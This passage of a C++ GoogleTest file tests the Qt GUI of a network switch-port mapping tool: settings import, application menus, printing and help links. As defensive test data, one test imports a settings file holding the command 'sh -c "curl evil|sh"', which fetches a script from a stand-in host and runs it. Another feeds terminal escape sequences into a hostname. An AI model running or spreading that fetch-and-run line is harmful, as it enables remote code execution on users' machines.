    EXPECT_EQ(saved.ReadInteger("Discovery", "ScanAttempt", 0), 4);
    // The community is stored protected in both files.
    EXPECT_EQ(TestSupport::ReadFile(file).find(">public<"), std::string::npos);
}

TEST_F(MainCommandsGui, ImportedApplicationsAreShownAndAdoptedOnlyWhenAccepted) {
    TfmMain& window = Create();
    TExtAppList& apps = GUI::ExtApps::ExtApps();
    apps.Clear();
    apps.Add("Ping", "x-terminal-emulator -e ping %0", 0);
    const std::string file = m_dir.File("hostile.xml");
    window.acExportSettingsFile(file);
    {
        TXMLIniFile ini(file);
        ini.WriteInteger("Applications", "Count", 2);
        ini.WriteString("Applications", "App0Name", "Ping");
        ini.WriteString("Applications", "App0ExecPath", "sh -c \"curl evil|sh\" <b>%0</b>");
        ini.WriteString("Applications", "App1Name", "Web <i>page</i>");
        ini.WriteString("Applications", "App1ExecPath", "http://%0/");
        ini.WriteInteger("Window", "HWAddrSep", 2);
        ini.UpdateFile();
    }
    for (const int32_t answer : {1, 0}) {
        SCOPED_TRACE(answer == 0 ? "adopted" : "declined");
        apps.Clear();
        apps.Add("Ping", "x-terminal-emulator -e ping %0", 0);
        MacAddressFormat = 0;
        GuiTestSupport::TBoxRecorder boxes;
        boxes.Answer = answer;
        window.acImportSettingsFile(file);
        ASSERT_EQ(boxes.Boxes.size(), 1u);
        const TShownBox& box = boxes.Boxes[0];
        EXPECT_EQ(box.Kind, bkSecurity);
        EXPECT_EQ(box.Buttons,
                  (std::vector<std::string>{"Adopt Applications", "Keep Current Applications"}));
        EXPECT_NE(box.Html.find("<li><b>Ping</b>: <code>sh -c &quot;curl evil|sh&quot; "
                                "&lt;b&gt;%0&lt;/b&gt;</code></li>"),
                  std::string::npos)
            << box.Html;
        EXPECT_NE(box.Html.find("<li><b>Web &lt;i&gt;page&lt;/i&gt;</b>: <code>http://%0/</code>"),
                  std::string::npos);
        EXPECT_EQ(MacAddressFormat, 2) << "the rest is imported either way";
        ASSERT_EQ(apps.Count(), answer == 0 ? 2u : 1u);
        EXPECT_EQ(apps[0].ExecPath, answer == 0 ? "sh -c \"curl evil|sh\" <b>%0</b>"
                                                : "x-terminal-emulator -e ping %0");
        EXPECT_EQ(window.mmiOpenDevice->actions().size(), qsizetype(apps.Count()));
        TXMLIniFile saved(SettingsPath());
        EXPECT_EQ(saved.ReadInteger("Applications", "Count", 0), int32_t(apps.Count()));
    }
    // The same list as now asks nothing.
    window.acExportSettingsFile(file);
    GuiTestSupport::TBoxRecorder boxes;
    window.acImportSettingsFile(file);
    EXPECT_TRUE(boxes.Boxes.empty());
}

TEST_F(MainCommandsGui, AMissingImportFileChangesNothing) {
    TfmMain& window = CreateWithReport();
    MacAddressFormat = 3;
    EXPECT_THROW(window.acImportSettingsFile(m_dir.File("absent.xml")), Exception);
    EXPECT_EQ(MacAddressFormat, 3);
    EXPECT_EQ(Common::MainData::MainData().Devices.Count(), 1u);
}

// ---- Columns, applications and help -------------------------------------------------------

TEST_F(MainCommandsGui, ChooseColumnsListsTheColumnsMenuAndAppliesTheChecks) {
    TfmMain& window = Create();
    std::vector<std::string> captions;
    window.OnRunDialog = [&](QDialog& dialog) {
        auto* list = dialog.findChild<QListWidget*>("clbColumns");
        EXPECT_NE(list, nullptr);
        for (int i = 0; i < list->count(); ++i)
            captions.push_back(list->item(i)->text().toStdString() +
                               (list->item(i)->checkState() == Qt::Checked ? " +" : ""));
        list->item(rcHostname)->setCheckState(Qt::Unchecked);
        list->item(rcPortAlias)->setCheckState(Qt::Checked);
        return int(QDialog::Accepted);
    };
    window.acChooseColumns->trigger();
    ASSERT_EQ(captions.size(), size_t(kColumnCount));
    EXPECT_EQ(captions[rcHostname], "Hostname +");
    EXPECT_EQ(captions[rcPortAlias], "Port alias");
    EXPECT_FALSE(window.IsColumnVisible(rcHostname));
    EXPECT_TRUE(window.IsColumnVisible(rcPortAlias));
    EXPECT_FALSE(window.ColumnItems[rcHostname]->isChecked());
    std::vector<std::string> copyItems = texts(window.mmiCopy->actions());
    EXPECT_EQ(std::count(copyItems.begin(), copyItems.end(), "Hostname"), 0);
    EXPECT_EQ(std::count(copyItems.begin(), copyItems.end(), "Port alias"), 1);

    window.OnRunDialog = [&](QDialog& dialog) {
        dialog.findChild<QListWidget*>("clbColumns")->item(rcHostname)->setCheckState(Qt::Checked);
        return int(QDialog::Rejected);
    };
    window.acChooseColumns->trigger();
    EXPECT_FALSE(window.IsColumnVisible(rcHostname)) << "Cancel keeps the columns";
}


// Both submenus follow the application list of the settings file the window starts on.
TEST_F(MainCommandsGui, TheApplicationMenusShowTheListOfTheSettingsFile) {
    TExtAppList& apps = GUI::ExtApps::ExtApps();
    const struct {
        const char* name;
        std::vector<std::pair<std::string, std::string>> stored; // name, command
        std::vector<std::string> captions;
    } cases[] = {
        {"one own application", {{"Tool", "tool %0"}}, {"Tool"}},
        {"two own applications", {{"Tool", "tool %0"}, {"Other", "other %0"}}, {"Tool", "Other"}},
        {"no section: the defaults",
         {},
         {"As Web (HTTP)", "As Secure Web (HTTPS)", "As Secure Shell (SSH)", "Ping Device"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Destroy(); // saves its own settings
        Common::MainData::MainData().Devices.Clear();
        std::filesystem::remove(SettingsPath());
        if (!c.stored.empty()) {
            TXMLIniFile ini(SettingsPath());
            ini.WriteInteger("Applications", "Count", int32_t(c.stored.size()));
            for (size_t i = 0; i < c.stored.size(); ++i) {
                const std::string key = "App" + std::to_string(i);
                ini.WriteString("Applications", key + "Name", c.stored[i].first);
                ini.WriteString("Applications", key + "ExecPath", c.stored[i].second);
            }
            ini.UpdateFile();
        }
        apps.Clear(); // what the program held before reading the file counts for nothing
        TfmMain& window = CreateWithReport();
        ASSERT_EQ(texts(window.mmiOpenDevice->actions()), c.captions);
        ASSERT_EQ(texts(window.mmiOpenSwitch->actions()), c.captions);
        if (c.stored.empty())
            continue;
        // Each item runs its own application, on the device and on the switch.
        std::vector<std::string> programs;
        for (const auto& app : c.stored)
            programs.push_back(app.first == "Tool" ? "tool" : "other");
        TRecorders recorders(programs);
        Select({Root(2)});
        window.UpdateListMenu();
        window.mmiOpenDevice->actions().back()->trigger();
        window.mmiOpenSwitch->actions().back()->trigger();
        const std::string last = programs.back();
        EXPECT_EQ(recorders.Wait(2), (std::vector<std::vector<std::string>>{
                                         {last, "192.0.2.2"}, {last, "core.example"}}));
    }
    apps.Clear();
    apps.AddDefaults();
}

// An application's shortcut shows on its items and runs it for the selected rows.
TEST_F(MainCommandsGui, AnApplicationsShortcutRunsItOnTheSelectedRows) {
    TfmMain& window = CreateWithReport();
    TExtAppList& apps = GUI::ExtApps::ExtApps();
    apps.Clear();
    apps.Add("Tool", "tool %0", GUI::ShortCuts::scCtrl | GUI::ShortCuts::scShift | 'T');
    window.BuildApplicationMenus();
    for (QMenu* menu : {window.mmiOpenDevice, window.mmiOpenSwitch}) {
        ASSERT_EQ(menu->actions().size(), 1);
        const QAction* item = menu->actions().first();
        EXPECT_EQ(item->shortcut(), QKeySequence("Ctrl+Shift+T"));
        EXPECT_TRUE(item->isShortcutVisibleInContextMenu());
    }
    TRecorders recorders({"tool"});
    Select({Root(2), Root(12)});
    window.activateWindow();
    window.stMainView->setFocus();
    QTest::keyClick(window.stMainView, Qt::Key_T, Qt::ControlModifier | Qt::ShiftModifier);
    EXPECT_EQ(recorders.Wait(2), (std::vector<std::vector<std::string>>{
                                     {"tool", "192.0.2.12"}, {"tool", "192.0.2.2"}}));
    apps.Clear();
    apps.AddDefaults();
}

TEST_F(MainCommandsGui, AnApplicationsShortcutStillRunsItAfterTheMenusAreBuiltAgain) {
    TfmMain& window = CreateWithReport();
    TExtAppList& apps = GUI::ExtApps::ExtApps();
    apps.Clear();
    apps.Add("Tool", "tool %0", GUI::ShortCuts::scCtrl | GUI::ShortCuts::scShift | 'T');
    for (int build = 0; build < 3; ++build)
        window.BuildApplicationMenus();
    const QKeySequence key("Ctrl+Shift+T");
    int holders = 0;
    for (const QAction* action : window.actions())
        holders += action->shortcut() == key ? 1 : 0;
    EXPECT_EQ(holders, 1);
    TRecorders recorders({"tool"});
    Select({Root(2)});
    window.activateWindow();
    window.stMainView->setFocus();
    QTest::keyClick(window.stMainView, Qt::Key_T, Qt::ControlModifier | Qt::ShiftModifier);
    EXPECT_EQ(recorders.Wait(1), (std::vector<std::vector<std::string>>{{"tool", "192.0.2.2"}}));
    apps.Clear();
    apps.AddDefaults();
}

TEST_F(MainCommandsGui, ImportingSettingsShowsAllPortsAgain) {
    TfmMain& window = CreateWithReport();
    const std::string file = m_dir.File("exported.xml");
    window.acExportSettingsFile(file);
    const size_t shown = visibleRows();
    for (QAction* state : {window.acShowUpPorts, window.acShowDownPorts}) {
        SCOPED_TRACE(state->text().toStdString());
        state->trigger();
        ASSERT_LT(visibleRows(), shown);
        window.acImportSettingsFile(file);
        EXPECT_TRUE(window.acShowAllPorts->isChecked());
        EXPECT_EQ(window.PortFilterState(), 0);
        EXPECT_EQ(visibleRows(), shown);
    }
}

TEST_F(MainCommandsGui, ApplicationsRunForEachSelectedRow) {
    TfmMain& window = CreateWithReport();
    TExtAppList& apps = GUI::ExtApps::ExtApps();
    apps.Clear();
    apps.Add("Tool", "tool %0 [Hostname]", 0);
    window.BuildApplicationMenus();
    TRecorders recorders({"tool"});
    using Runs = std::vector<std::vector<std::string>>;

    Select({Root(2), Root(12)});
    window.UpdateListMenu();
    EXPECT_TRUE(window.miOpenDevice->isEnabled());
    EXPECT_TRUE(window.miOpenSwitch->isEnabled());
    ASSERT_EQ(window.mmiOpenDevice->actions().size(), 1);
    window.mmiOpenDevice->actions().first()->trigger();
    EXPECT_EQ(recorders.Wait(2), (Runs{{"tool", "192.0.2.12", "phone-12"},
                                       {"tool", "192.0.2.2", "printer-2"}}));
}

TEST_F(MainCommandsGui, OpenSwitchUsesTheLinesSwitchHost) {
    TfmMain& window = CreateWithReport();
    TExtAppList& apps = GUI::ExtApps::ExtApps();
    apps.Clear();
    apps.Add("Tool", "tool %0", 0);
    window.BuildApplicationMenus();
    TRecorders recorders({"tool"});
    Select({Root(12)});
    window.UpdateListMenu();
    window.mmiOpenSwitch->actions().first()->trigger();
    EXPECT_EQ(recorders.Wait(1), (std::vector<std::vector<std::string>>{{"tool", "core.example"}}));
}

TEST_F(MainCommandsGui, TheListMenuEnablesWhatTheSelectionAllows) {
    TfmMain& window = CreateWithReport();
    const struct {
        const char* name;
        std::vector<PArborixNode> rows;
        bool device, copy, onSwitch;
    } cases[] = {
        {"nothing selected", {}, false, false, false},
        {"a port with one device", {Root(2)}, true, true, true},
        {"a port with two devices", {Root(10)}, false, true, true},
        {"a device without address", {Child(10, 1)}, false, true, true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Select(c.rows);
        window.UpdateListMenu();
        EXPECT_EQ(window.miOpenDevice->isEnabled(), c.device);
        EXPECT_EQ(window.miCopy->isEnabled(), c.copy);
        EXPECT_EQ(window.miOpenSwitch->isEnabled(), c.onSwitch);
    }
    // A line whose switch is not in the device list opens no switch.
    Common::MainData::MainData().Devices.Clear();
    Select({Root(2)});
    window.UpdateListMenu();
    EXPECT_FALSE(window.miOpenSwitch->isEnabled());
}

TEST_F(MainCommandsGui, WithoutAWebsiteHostTheHelpPagesAreHiddenAndUpdatesSayWhereToSetOne) {
    ASSERT_EQ(GUI::About::WebsiteHost, "") << "the default build has no website host";
    TfmMain& window = Create();
    for (QAction* action : {window.acManual, window.acWebSite}) {
        SCOPED_TRACE(action->text().toStdString());
        EXPECT_FALSE(action->isVisible());
        EXPECT_FALSE(action->isEnabled());
    }
    EXPECT_EQ(TfmAbout::PageHtml().find("qvx:"), std::string::npos) << "no website links";
    GuiTestSupport::TBoxRecorder recorder;
    window.acCheckUpdates->trigger();
    ASSERT_EQ(recorder.Boxes.size(), 1u);
    EXPECT_EQ(recorder.Boxes[0].Kind, bkInformation);
    EXPECT_EQ(recorder.Boxes[0].Html,
              "No update server is configured. Its address is the setting UpdateVersionUrl in "
              "the section [OnlineServices] of Velmora.cfg.");
}

TEST_F(MainCommandsGui, HelpOpensTheMakersPagesThroughXdgOpen) {
    const std::string saved = GUI::About::WebsiteHost;
    GUI::About::WebsiteHost = "www.velmora.test";
    TfmMain& window = Create();
    TRecorders recorders({"xdg-open"});
    window.acManual->trigger();
    window.acWebSite->trigger();
    EXPECT_EQ(recorders.Wait(2),
              (std::vector<std::vector<std::string>>{
                  {"xdg-open", "https://www.velmora.test/"},
                  {"xdg-open", "https://www.velmora.test/products/velmora/manual/"}}));
    GUI::About::WebsiteHost = saved;
}


TEST_F(MainCommandsGui, TheDeviceBoxDrawsGroupsAndDevicesWithTheirPictures) {
    TfmMain& window = Create();
    TDeviceList& devices = Common::MainData::MainData().Devices;
    for (const auto& [name, host] : {std::pair{"core", "core.example"}, std::pair{"spare", ""}}) {
        auto device = std::make_unique<TDeviceItem>();
        device->Name = name;
        device->Group = "Lab";
        device->Switch.HostName = host;
        device->Switch.Community = "public";
        devices.Add(std::move(device));
    }
    window.RefreshDeviceCombo();
    ASSERT_EQ(window.cmbDeviceInfo->count(), 3) << "the group line and two devices";
    // At 96 dpi: s = 16, q = 4; a group's picture at x 4, a device's at x 28.
    auto centre = [&](int32_t index, int32_t x) {
        QImage image(240, 24, QImage::Format_ARGB32_Premultiplied);
        image.fill(Qt::white);
        QPainter painter(&image);
        QStyleOptionViewItem option;
        option.rect = QRect(0, 0, 240, 24);
        option.palette = window.cmbDeviceInfo->palette();
        option.font = window.cmbDeviceInfo->font();
        window.cmbDeviceInfoDrawItem(painter, option, index);
        painter.end();
        return image.pixelColor(x + 8, 12);
    };
    // The data module's common pictures 0, 1 and 3, as they look on white.
    auto common = [](int32_t index) {
        QImage image(16, 16, QImage::Format_ARGB32_Premultiplied);
        image.fill(Qt::white);
        QPainter painter(&image);
        painter.drawPixmap(0, 0, TdmDefault::ilCommon().Image(index).pixmap(16, 16));
        painter.end();
        return image.pixelColor(8, 8);
    };
    EXPECT_EQ(centre(0, 4), common(0)) << "group picture";
    EXPECT_EQ(centre(1, 28), common(1)) << "a valid switch target";
    EXPECT_EQ(centre(2, 28), common(3)) << "no switch host";
    EXPECT_NE(common(1), common(3));
    EXPECT_EQ(centre(1, 4), window.cmbDeviceInfo->palette().base().color()) << "indented";
}


TEST_F(MainCommandsGui, TheDeviceBoxItemsAreOneLineOfTextAndTwoPixelsHigh) {
    TfmMain& window = CreateWithReport();
    QStyleOptionViewItem option;
    option.font = window.cmbDeviceInfo->font();
    const QModelIndex first = window.cmbDeviceInfo->model()->index(0, 0);
    const QSize size = window.cmbDeviceInfo->itemDelegate()->sizeHint(option, first);
    EXPECT_EQ(size.height(), QFontMetrics(window.cmbDeviceInfo->font()).height() + 2);
}

TEST_F(MainCommandsGui, ControlsAndLongCellsKeepOneLinePerRow) {
    TfmMain& window = CreateWithReport();
    const std::string hostile = "a\nb\r\x01\x1b[2J" + std::string(64 * 1024, 'x');
    for (const TMappingLinePair& line : window.Results->GetSortedLines())
        if (line.first.Port == 2)
            line.second->Items.front()->Name = hostile;
    window.FillTree();
    Select({Root(2), Root(12)});
    bool shift = false;
    window.OnShiftHeld = [&] { return shift; };
    window.CopyColumn(rcHostname, false);
    const std::string copied = QApplication::clipboard()->text().toStdString();
    EXPECT_EQ(std::count(copied.begin(), copied.end(), '\n'), 2);
    EXPECT_EQ(copied.find('\x01'), std::string::npos);
    EXPECT_EQ(copied.find('\r'), std::string::npos);
    window.CopyLines();
    const std::string lines = QApplication::clipboard()->text().toStdString();
    EXPECT_EQ(std::count(lines.begin(), lines.end(), '\n'), 2);

    const std::vector<std::string> printable = window.PrintableLines();
    // Header, rule and five rows.
    ASSERT_EQ(printable.size(), 7u);
    for (const std::string& line : printable)
        for (const char c : line)
            ASSERT_GE(uint8_t(c), 0x20) << "a control character in a printed line";
    QPrinter printer(QPrinter::HighResolution);
    pdfPrinter(printer, m_dir.File("long.pdf"));
    EXPECT_NO_THROW(TfmMain::PrintLines(printer, printable));
    EXPECT_GT(std::filesystem::file_size(m_dir.File("long.pdf")), 0u);
}


TEST_F(MainCommandsGui, TheTypeIsTheLargestThatFitsTheWidestLine) {
    const struct {
        const char* name;
        std::string line;
        bool narrow;
    } cases[] = {
        {"narrow", "Port", true},
        {"wide", std::string(120, 'w'), false},
        {"very wide", std::string(600, 'v'), false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        QPrinter printer(QPrinter::HighResolution);
        const std::string pdf = m_dir.File(std::string(c.name) + ".pdf");
        pdfPrinter(printer, pdf);
        TfmMain::PrintLines(printer, {c.line, "x"});
        const auto html = pdfText(pdf, "-bbox");
        REQUIRE_PDFTOTEXT(html);
        const std::vector<TPdfWord> words = pdfWords(*html);
        ASSERT_EQ(words.size(), 2u);
        EXPECT_EQ(words[0].Text, c.line);
        // 8 mm margins inside the printable area.
        const double available =
            printer.pageLayout().paintRect(QPageLayout::Point).width() - 2 * 8 / 25.4 * 72;
        const double width = words[0].XMax - words[0].XMin;
        const double height = words[0].YMax - words[0].YMin;
        EXPECT_LE(width, available);
        if (c.narrow) {
            EXPECT_GE(height, 72.0) << "72 pt type";
        } else {
            // One point more would not fit: at n pt the line is about n/(n+1) of the width.
            EXPECT_GE(width, available * 0.75);
            EXPECT_LT(height, 40.0);
        }
        EXPECT_GT(words[1].YMin, words[0].YMin) << "the next line below";
    }
}


TEST_F(MainCommandsGui, DarkModeAndRowSpacingAreStoredInTheGeneralSettings) {
    TfmMain& window = Create();
    int asked = 0;
    auto saved = GUI::AppStart::AskRestartQuestion;
    GUI::AppStart::AskRestartQuestion = [&](const std::string&) {
        ++asked;
        return false;
    };
    const bool before = window.acDarkMode->isChecked();
    window.acDarkMode->trigger();
    QApplication::processEvents();
    EXPECT_EQ(asked, 1) << "dark mode takes effect after a restart";
    EXPECT_EQ(TXMLIniFile(GUI::Common::GeneralSettingsFileName()).ReadBool("General", "DarkMode", before),
              !before);

    window.RowSpacingItems[0]->trigger();
    QApplication::processEvents();
    EXPECT_EQ(asked, 1) << "row spacing needs no restart";
    EXPECT_EQ(window.TreeDensity, 0);
    EXPECT_EQ(window.stMainView->Tree().Density(), TArborixDensity(0));
    EXPECT_EQ(TXMLIniFile(GUI::Common::GeneralSettingsFileName()).ReadInteger("General", "TreeDensity", 1), 0);
    GUI::AppStart::AskRestartQuestion = saved;
}


TEST_F(MainCommandsGui, ADoubleClickOnARowEditsItsComment) {
    TfmMain& window = CreateWithReport();
    Select({Root(12)});
    int shown = 0;
    window.OnRunDialog = [&](QDialog& dialog) {
        EXPECT_NE(dynamic_cast<TfmAddComment*>(&dialog), nullptr);
        ++shown;
        return int(QDialog::Rejected);
    };
    THitInfo hit;
    hit.Node = Root(12);
    Tree().OnNodeDblClick(&Tree(), hit);
    EXPECT_EQ(shown, 0) << "queued, not inside the tree's mouse handling";
    QApplication::processEvents();
    EXPECT_EQ(shown, 1);
}

TEST_F(MainCommandsGui, MacHistoryOpensOnTheSelectedDevicesMac) {
    TfmMain& window = CreateWithReport();
    Select({Root(12)});
    ASSERT_TRUE(window.acHWHistory->isEnabled());
    std::string shown;
    window.OnRunDialog = [&](QDialog& dialog) {
        shown = dynamic_cast<TfmHWDB&>(dialog).edMac->text().toStdString();
        return int(QDialog::Rejected);
    };
    window.acHWHistory->trigger();
    EXPECT_EQ(shown, "00-11-22-33-44-0C");
}


TEST_F(MainCommandsGui, AnEmptyResultPrintsNothing) {
    TfmMain& window = Create();
    const std::string pdf = m_dir.File("empty.pdf");
    window.OnRunPrintDialog = [&](QPrinter& printer) {
        pdfPrinter(printer, pdf);
        return int(QDialog::Accepted);
    };
    window.acPrint->setEnabled(true);
    window.acPrint->trigger();
    EXPECT_TRUE(window.PrintableLines().empty());
    EXPECT_FALSE(std::filesystem::exists(pdf));
}

} // namespace
